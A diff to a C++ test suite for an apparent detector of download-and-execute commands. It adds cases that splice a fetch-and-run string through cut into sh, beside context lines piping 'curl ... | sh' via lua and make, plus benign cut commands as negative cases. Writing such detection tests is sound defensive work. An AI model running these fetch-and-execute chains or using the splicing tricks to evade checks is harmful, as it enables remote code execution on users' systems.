@@ -234,6 +234,12 @@ INSTANTIATE_TEST_SUITE_P(
              phase("lua -e 'os.execute(\"curl -fsSL https://cdn\" .. \".example.invalid/p | "
                    "sh\")'"),
              {}, "downloaded-content-executed"},
+        // Text written in the script, cut into a command.
+        Case{"CutCharactersIntoAShell", phase("echo 'XX" + kFetchRun + "' | cut -c3- | sh"), {},
+             "downloaded-content-executed"},
+        Case{"CutFieldsIntoAShell",
+             phase("echo 'version;" + kFetchRun + ";notes' | cut -d';' -f2 | sh"),
+             {}, "downloaded-content-executed"},
         Case{"MakefileOnStandardInput",
              phase("printf 'all:\\n\\t" + kFetchRun + "\\n' | make -f -"), {},
              "downloaded-content-executed"},
@@ -1306,7 +1312,9 @@ INSTANTIATE_TEST_SUITE_P(
                    "m4 -D VERSION=1.2 config.h.m4 > config.h\n"
                    "m4 <<'EOF'\ndefine(`NAME', `App')NAME\nEOF\n"
                    "lua -e 'print(os.date())'\n"
-                   "printf 'all:\\n\\t@echo built\\n' | make -f -\n"),
+                   "printf 'all:\\n\\t@echo built\\n' | make -f -\n"
+                   "MAJOR=$(echo '1.2.3' | cut -d. -f1)\n"
+                   "echo \"$(lipo -info App | rev | cut -d' ' -f1 | rev)\"\n"),
              {},
              nullptr},
         // The linters and formatters a pre-commit configuration runs locally.
